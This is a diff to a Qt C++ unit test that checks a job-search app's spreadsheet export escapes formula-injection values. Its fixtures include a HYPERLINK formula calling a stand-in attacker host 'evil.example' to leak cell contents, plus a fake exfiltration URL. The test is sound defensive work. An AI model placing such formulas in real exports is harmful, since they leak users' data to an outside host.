@@ -135,6 +135,7 @@ private Q_SLOTS:
                 QStringLiteral("https://jobs.example/raw"), QStringLiteral("https://jobs.example/resolved")),
             job(QStringLiteral("Junior Qt"), std::nullopt, std::nullopt,
                 QStringLiteral("https://jobs.example/junior"))};
+        listing.links = {QStringLiteral("https://jobs.example/raw"), QStringLiteral("https://jobs.example/junior")};
         EmailItem rejection = email(QStringLiteral("r1"), QStringLiteral("REJECTION"), QStringLiteral("Sorry"));
         run.results.interviews = {interview};
         run.results.jobListings = {listing};
@@ -176,6 +177,73 @@ private Q_SLOTS:
         QCOMPARE(cell(rows, 4, "Category"), QStringLiteral("REJECTION"));
         QCOMPARE(cell(rows, 4, "Flag"), QStringLiteral("not_interested"));
         QCOMPARE(cell(rows, 4, "Correction"), QStringLiteral("IRRELEVANT"));
+    }
+
+    // A cloud row can carry any run time, category, flag, correction or job, and a scout job any source or
+    // feedback: every cell from outside is inert, and a job's link only when its email held it.
+    void everyCellFromOutsideIsInert() {
+        const QString formula = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1)");
+        ExportRows::RunEmails run;
+        run.run.id = 9;
+        run.run.runAt = formula;
+        EmailItem listing = email(QStringLiteral("l1"), QStringLiteral("+JOB_LISTING"), QStringLiteral("@subject"));
+        listing.date = QStringLiteral("-1");
+        listing.sender = QStringLiteral("\t=1+1");
+        listing.classification.summary = QStringLiteral("\r=2");
+        listing.classification.priority = -1;
+        listing.classification.jobs = {job(QStringLiteral("=title"), std::nullopt, QStringLiteral("+$1"),
+                                           QStringLiteral("-https://own.example/"), QStringLiteral("=resolved")),
+                                       job(QStringLiteral("Invented"), std::nullopt, std::nullopt,
+                                           QStringLiteral("https://evil.example/?cv=Ada"))};
+        listing.classification.jobs[0].company = QStringLiteral("@company");
+        listing.classification.jobs[0].location = QStringLiteral("-location");
+        listing.links = {QStringLiteral("-https://own.example/")};
+        EmailItem interview = email(QStringLiteral("i1"), formula, QStringLiteral("i"));
+        interview.classification.role = QStringLiteral("=role");
+        interview.classification.company = QStringLiteral("+company");
+        interview.links = {QStringLiteral("=link"), QStringLiteral("https://x.example/")};
+        run.results.interviews = {interview};
+        run.results.jobListings = {listing};
+        const QMap<QString, QString> flags{{QStringLiteral("i1"), QStringLiteral("=flag")},
+                                           {AppState::jobFlagKey(QStringLiteral("l1"), 0), QStringLiteral("@job")}};
+        const QMap<QString, QString> corrections{{QStringLiteral("i1"), QStringLiteral("-correction")}};
+
+        const Rows rows = roundTrip(ExportRows::results({run}, flags, corrections));
+        QCOMPARE(rows.size(), 1 + 1 + 2);
+        for (int row = 1; row < rows.size(); ++row)
+            for (const QString& value : rows[row])
+                QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value.front()), qPrintable(value));
+        QCOMPARE(cell(rows, 1, "Scanned at"), QLatin1Char('\'') + formula);
+        QCOMPARE(cell(rows, 1, "Category"), QLatin1Char('\'') + formula);
+        QCOMPARE(cell(rows, 1, "Flag"), QStringLiteral("'=flag"));
+        QCOMPARE(cell(rows, 1, "Correction"), QStringLiteral("'-correction"));
+        QCOMPARE(cell(rows, 1, "Job title"), QStringLiteral("'=role"));
+        QCOMPARE(cell(rows, 1, "Link"), QStringLiteral("'=link https://x.example/"));
+        QCOMPARE(cell(rows, 2, "Category"), QStringLiteral("'+JOB_LISTING"));
+        QCOMPARE(cell(rows, 2, "Priority"), QStringLiteral("'-1"));
+        QCOMPARE(cell(rows, 2, "Job flag"), QStringLiteral("'@job"));
+        QCOMPARE(cell(rows, 2, "Salary"), QStringLiteral("'+$1"));
+        QCOMPARE(cell(rows, 2, "Link"), QStringLiteral("'=resolved"));
+        QCOMPARE(cell(rows, 3, "Link"), QString());  // a link the email never held is not exported
+
+        ScoutJob scout;
+        scout.id = 5;
+        scout.title = QStringLiteral("Dev");
+        scout.source = QStringLiteral("=source");
+        scout.salaryMin = -5;
+        scout.salaryPeriod = QStringLiteral("+year");
+        ScoutScore score;
+        score.score = 50;
+        score.verdict = QStringLiteral("@verdict");
+        scout.score = score;
+        scout.applyUrl = QStringLiteral("=apply");
+        const Rows scoutRows = roundTrip(ExportRows::scoutJobs({scout}, {{5, QStringLiteral("=feedback")}}, {5}));
+        QCOMPARE(scoutRows.size(), 2);
+        for (const QString& value : scoutRows[1])
+            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value.front()), qPrintable(value));
+        QCOMPARE(cell(scoutRows, 1, "Feedback"), QStringLiteral("'=feedback"));
+        QCOMPARE(cell(scoutRows, 1, "Source"), QStringLiteral("'=source"));
+        QCOMPARE(cell(scoutRows, 1, "Salary min"), QStringLiteral("'-5"));
     }
 
     void resultRowsOfSeveralRunsInTheirOrder() {
